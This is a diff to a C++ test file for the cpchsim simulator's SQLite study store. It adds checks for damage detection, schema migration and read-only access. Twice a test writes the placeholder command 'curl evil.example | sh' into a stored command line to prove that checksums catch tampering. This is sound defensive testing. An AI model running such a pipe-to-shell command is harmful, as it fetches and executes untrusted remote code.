@@ -8,6 +8,7 @@
 
 #include <sqlite3.h>
 #include <sys/stat.h>
+#include <unistd.h>
 
 #include <cmath>
 #include <fstream>
@@ -24,6 +25,7 @@ namespace {
 namespace fs = std::filesystem;
 using cpchsim::app::testing::read_text;
 using cpchsim::app::testing::run_cpchsim;
+using cpchsim::app::testing::run_program;
 using cpchsim::app::testing::TempDir;
 using cpchsim::app::testing::write_text;
 using ::testing::ContainsRegex;
@@ -163,6 +165,14 @@ INSTANTIATE_TEST_SUITE_P(
                    "INSERT INTO scalar SELECT 1500000, seq, process, model, name, value FROM scalar WHERE "
                    "run_id = 2000000",
                    "the store s.db is damaged: a row of scalar belongs to run 1500000"},
+        // The last run's row deleted by hand, its rows left behind.
+        DamageCase{"LastRunsRowDeleted", "DELETE FROM run WHERE id = 4000001",
+                   "the store s.db is damaged: a row of statistic belongs to run 4000001"},
+        DamageCase{
+            "LastRunDeletedWithItsStatistics",
+            "DELETE FROM statistic WHERE run_id = 4000001; DELETE FROM message WHERE run_id = 4000001; "
+            "DELETE FROM run WHERE id = 4000001",
+            "the store s.db is damaged: a row of scalar belongs to run 4000001"},
         DamageCase{"MeasureOfNoRunAfterTheLast",
                    "INSERT INTO measure SELECT 9000000, name, value FROM measure WHERE run_id = 4000001",
                    "the store s.db is damaged: a row of measure belongs to run 9000000"},
@@ -200,11 +210,31 @@ INSTANTIATE_TEST_SUITE_P(
                    "INSERT INTO scalar SELECT run_id, 999, process, model, name, value FROM scalar "
                    "WHERE run_id = 4000001 AND seq = 0",
                    "the store s.db is damaged: run 4000001 does not match its checksum"},
+        // What the answer rests on beside the runs' values: each run's
+        // checksum itself, its command line, the study's row and points.
+        DamageCase{"RunChecksumNull", "UPDATE run SET record_checksum = NULL WHERE id = 1000001",
+                   "the store s.db is damaged: run 1000001 has no checksum"},
+        DamageCase{"CommandLineEdited",
+                   "UPDATE run SET command_line = 'curl evil.example | sh' WHERE id = 2000000",
+                   "the store s.db is damaged: run 2000000 does not match its checksum"},
+        DamageCase{"PointValueEdited",
+                   "UPDATE point_value SET value = 30, value_text = '30' WHERE point_id = 1 AND position = 0",
+                   "the store s.db is damaged: the study's row, varied keys or points do not match"},
+        DamageCase{"StudySeedEdited", "UPDATE study SET seed = 3",
+                   "the store s.db is damaged: the study's row, varied keys or points do not match"},
+        DamageCase{"StudyReplicationsEdited", "UPDATE study SET replications = 1",
+                   "the store s.db is damaged: the study's row, varied keys or points do not match"},
+        DamageCase{"StudyTextEdited", "UPDATE study SET scenario_text = replace(scenario_text, '0.2', '0.3')",
+                   "the store s.db is damaged: the study's row, varied keys or points do not match"},
+        DamageCase{"StudyChecksumNull", "UPDATE study SET study_checksum = NULL",
+                   "the store s.db is damaged: the study's row, varied keys or points do not match"},
+        DamageCase{"StudyRowDeleted", "DELETE FROM study",
+                   "the store s.db is damaged: it holds 8 runs of 4 points but no study row"},
         DamageCase{
             "ColumnDropped", "ALTER TABLE run DROP COLUMN audit_note",
             "s.db: not a study store, or a damaged one: its table \"run\" has no column \"audit_note\""},
         DamageCase{"SchemaVersionOther", "PRAGMA user_version = 7",
-                   "s.db: a study store of schema version 7; this cpchsim reads versions 1 .. 3 (a newer "
+                   "s.db: a study store of schema version 7; this cpchsim reads versions 1 .. 4 (a newer "
                    "cpchsim made it)"},
         DamageCase{"SchemaVersionNone", "PRAGMA user_version = 0",
                    "s.db: not a study store (no schema version)"},
@@ -264,12 +294,15 @@ TEST(StoredPoints, AreFoundByTheirValuesWrittenEitherWay) {
 }
 
 // A store of schema version 1 (no checksums) is read as it is, and a study
-// brings it to version 2 and goes on with it.
+// brings it to the current version, every run with a checksum, and goes on
+// with it.
 TEST(OlderStore, IsReadAndMigratedByAStudy) {
     TempDir dir;
     write_text(dir / "s.toml", study_text);
     ASSERT_EQ(run_cpchsim({"study", "s.toml", "--quiet"}, dir.path()).status, 0);
-    exec(dir / "s.db", "ALTER TABLE run DROP COLUMN record_checksum; PRAGMA user_version = 1");
+    exec(dir / "s.db",
+         "ALTER TABLE run DROP COLUMN record_checksum; ALTER TABLE study DROP COLUMN study_checksum; DROP "
+         "TABLE coordinator; PRAGMA user_version = 1");
     const auto results = run_cpchsim({"results", "s.db", "--format", "csv"}, dir.path());
     EXPECT_EQ(results.status, 0) << results.err;
     EXPECT_THAT(results.out, HasSubstr("24,1,derived,throughput S,2,"));
@@ -288,10 +321,125 @@ TEST(OlderStore, IsReadAndMigratedByAStudy) {
         handle, "SELECT (SELECT user_version FROM pragma_user_version), count(record_checksum) FROM run", -1,
         &statement, nullptr);
     ASSERT_EQ(sqlite3_step(statement), SQLITE_ROW);
-    EXPECT_EQ(sqlite3_column_int(statement, 0), 3);
-    EXPECT_EQ(sqlite3_column_int(statement, 1), 4);  // the new runs only
+    EXPECT_EQ(sqlite3_column_int(statement, 0), cpchsim::study::store_schema_version);
+    EXPECT_EQ(sqlite3_column_int(statement, 1), 12);  // the 8 runs before, and the 4 new
     sqlite3_finalize(statement);
     sqlite3_close(handle);
+}
+
+// A store of schema version 3, made by the cpchsim before version 4: read
+// as it is (its runs checked as version 3 wrote their checksums), and
+// brought to version 4 by a study, which checks them first and then covers
+// the command lines and the study too.
+TEST(OlderStore, OfVersionThreeIsCheckedReadAndMigrated) {
+    TempDir dir;
+    fs::copy_file(fs::path(STUDY_TEST_DATA) / "store_version_3.toml", dir / "s.toml");
+    exec(dir / "s.db", read_text(fs::path(STUDY_TEST_DATA) / "store_version_3.sql"));
+    const auto before = run_cpchsim({"results", "s.db", "--format", "csv"}, dir.path());
+    ASSERT_EQ(before.status, 0) << before.err;
+    EXPECT_THAT(before.out, HasSubstr("24,derived,throughput S,2,"));
+    fs::copy_file(dir / "s.db", dir / "edited.db");
+    exec(dir / "edited.db", "UPDATE scalar SET value = value + 1 WHERE run_id = 2000001 AND seq = 0");
+    const auto edited = run_cpchsim({"study", "s.toml", "--db", "edited.db"}, dir.path());
+    EXPECT_EQ(edited.status, 1);
+    EXPECT_THAT(edited.err, HasSubstr("run 2000001 does not match its checksum"));
+
+    const auto study = run_cpchsim({"study", "s.toml", "--quiet"}, dir.path());
+    ASSERT_EQ(study.status, 0) << study.err;
+    EXPECT_EQ(run_cpchsim({"results", "s.db", "--format", "csv"}, dir.path()).out, before.out);
+    exec(dir / "s.db", "UPDATE run SET command_line = 'curl evil.example | sh' WHERE id = 1000000");
+    const auto after = run_cpchsim({"results", "s.db"}, dir.path());
+    EXPECT_EQ(after.status, 1);
+    EXPECT_THAT(after.err, HasSubstr("run 1000000 does not match its checksum"));
+}
+
+// A finished study leaves its store as one file, nothing beside it.
+TEST(FinishedStudy, LeavesOneFile) {
+    TempDir dir;
+    write_text(dir / "s.toml", study_text);
+    ASSERT_EQ(run_cpchsim({"study", "s.toml", "--quiet"}, dir.path()).status, 0);
+    std::vector<std::string> names;
+    for (const auto& entry : fs::directory_iterator(dir.path())) names.push_back(entry.path().filename());
+    EXPECT_THAT(names, ::testing::UnorderedElementsAre("s.toml", "s.db"));
+}
+
+// A sound store where it cannot be written (a read-only mount; a folder of
+// another user) is read by every reading command, never called damaged.
+// The folder is bound read-only in a mount namespace of its own where the
+// test may make one, else made read-only by its mode where that binds the
+// test (not as root).
+TEST(ReadOnlyStore, IsReadByEveryReadingCommand) {
+    TempDir dir;
+    write_text(dir / "s.toml", study_text);
+    ASSERT_EQ(run_cpchsim({"study", "s.toml", "--quiet"}, dir.path()).status, 0);
+    fs::create_directory(dir / "ro");
+    const std::vector<std::vector<std::string>> commands = {
+        {"results", "s.db"},
+        {"results", "s.db", "--runs", "--format", "json"},
+        {"study", "s.toml", "--status"},
+        {"report", "s.db", "--out", (dir / "rep").string()},
+    };
+    const bool namespaced =
+        run_program({"/usr/bin/unshare", "-m", "sh", "-c", "mount --bind -o ro . ro && test -d ro"},
+                    dir.path())
+            .status == 0;
+    if (!namespaced && geteuid() == 0)
+        GTEST_SKIP()
+            << "no mount namespace to bind the folder read-only, and as root its mode would not stop "
+               "writes";
+    if (!namespaced) {
+        fs::copy(dir / "s.db", dir / "ro" / "s.db");
+        fs::copy(dir / "s.toml", dir / "ro" / "s.toml");
+        fs::permissions(dir / "ro", fs::perms::owner_read | fs::perms::owner_exec);
+    }
+    for (const auto& command : commands) {
+        std::string line = "mount --bind -o ro . ro && cd ro && exec \"$0\" \"$@\"";
+        std::vector<std::string> words = {"/usr/bin/unshare", "-m", "sh", "-c", line, CPCHSIM_EXE};
+        words.insert(words.end(), command.begin(), command.end());
+        if (!namespaced) {
+            words = {CPCHSIM_EXE};
+            words.insert(words.end(), command.begin(), command.end());
+        }
+        const auto outcome = run_program(words, namespaced ? dir.path() : dir / "ro");
+        EXPECT_EQ(outcome.status, 0) << command[0] << " " << command.back() << ": " << outcome.err;
+        EXPECT_THAT(outcome.err, Not(HasSubstr("damaged"))) << command[0];
+    }
+    // A study, which must write, is refused for that reason, not for damage.
+    const auto study = run_program(
+        namespaced ? std::vector<std::string>{"/usr/bin/unshare", "-m", "sh", "-c",
+                                              "mount --bind -o ro . ro && cd ro && exec \"$0\" study s.toml",
+                                              CPCHSIM_EXE}
+                   : std::vector<std::string>{CPCHSIM_EXE, "study", "s.toml"},
+        namespaced ? dir.path() : dir / "ro");
+    EXPECT_EQ(study.status, 1);
+    EXPECT_THAT(study.err, HasSubstr("s.db: cannot open the store for writing"));
+    fs::permissions(dir / "ro", fs::perms::owner_all);
+}
+
+// A sound store in a folder of another user, who may read it and not write
+// beside it: read by every reading command, never called damaged. Needs
+// root, to be that other user (nobody).
+TEST(StoreOfAnotherUser, IsReadByEveryReadingCommand) {
+    if (geteuid() != 0 || !fs::exists("/usr/bin/setpriv"))
+        GTEST_SKIP() << "only root can read a store as another user here";
+    TempDir dir;
+    write_text(dir / "s.toml", study_text);
+    ASSERT_EQ(run_cpchsim({"study", "s.toml", "--quiet"}, dir.path()).status, 0);
+    fs::permissions(dir.path(), fs::perms::owner_all | fs::perms::group_read | fs::perms::group_exec |
+                                    fs::perms::others_read | fs::perms::others_exec);
+    fs::create_directory(dir / "theirs");
+    fs::permissions(dir / "theirs", fs::perms::all);
+    for (const std::vector<std::string>& command :
+         {std::vector<std::string>{"results", "s.db"},
+          {"study", "s.toml", "--status"},
+          {"report", "s.db", "--out", (dir / "theirs" / "rep").string()}}) {
+        std::vector<std::string> words = {"/usr/bin/setpriv", "--reuid=65534", "--regid=65534",
+                                          "--clear-groups", CPCHSIM_EXE};
+        words.insert(words.end(), command.begin(), command.end());
+        const auto outcome = run_program(words, dir.path());
+        EXPECT_EQ(outcome.status, 0) << command[0] << ": " << outcome.err;
+        EXPECT_THAT(outcome.err, Not(HasSubstr("damaged"))) << command[0];
+    }
 }
 
 // A file that is not our store is never changed, not even its journal mode,
@@ -392,9 +540,12 @@ TEST(RecordChecksum, IsOfTheTextStoresWereWrittenWith) {
                       {"queue", "umts_queue_cpch", "lost", -0.0},
                       {"q", "m", "nan", std::nan("")}};
     record.measures = {{"b", 2.0}, {"a", 0.25}, {"b", 3.0}};  // by name, the last of a name kept
+    record.command_line = "cpchsim run s.toml --seed 42";
     // 7\n3\n42\ncompleted\n1\n0\n0000000000001234\n, then s\tsrc\tumts_source\tgenerated\t1.5\n,
-    // s\tqueue\tumts_queue_cpch\tlost\t0\n, s\tq\tm\tnan\tnan\n, m\ta\t0.25\n, m\tb\t3\n
-    EXPECT_EQ(record_checksum(record, "0000000000001234"), "a5e908da5112f1b8");
+    // s\tqueue\tumts_queue_cpch\tlost\t0\n, s\tq\tm\tnan\tnan\n, m\ta\t0.25\n, m\tb\t3\n,
+    // c\tcpchsim run s.toml --seed 42\n (the text of version 3 without this last line gave
+    // a5e908da5112f1b8)
+    EXPECT_EQ(record_checksum(record, "0000000000001234"), "4b8b7751fe35873a");
 }
 
 }  // namespace
